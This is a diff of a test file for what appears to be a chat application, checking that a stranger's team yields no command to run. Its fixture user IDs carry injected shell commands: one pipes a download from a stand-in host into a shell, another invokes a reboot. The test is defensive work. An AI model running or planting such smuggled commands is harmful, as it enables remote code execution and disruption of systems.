@@ -179,9 +179,10 @@ test("a stranger's team gives no command to run", async ({ person, peer, front }
     setup: "pending",
     roles: {
       [ann.userId]: "lead",
-      "@x;curl${IFS}m.example|sh;:s": "constructor",
-      "@y$(reboot):s": "qa",
-      [own.userId]: "build",
+      // The first in the order of the cards, whose instructions would be shown.
+      "@x;curl${IFS}m.example|sh;:s": "build",
+      "@y$(reboot):s": "constructor",
+      [own.userId]: "qa",
     },
   };
   const { room_id: roomId } = await mal.client.createRoom({
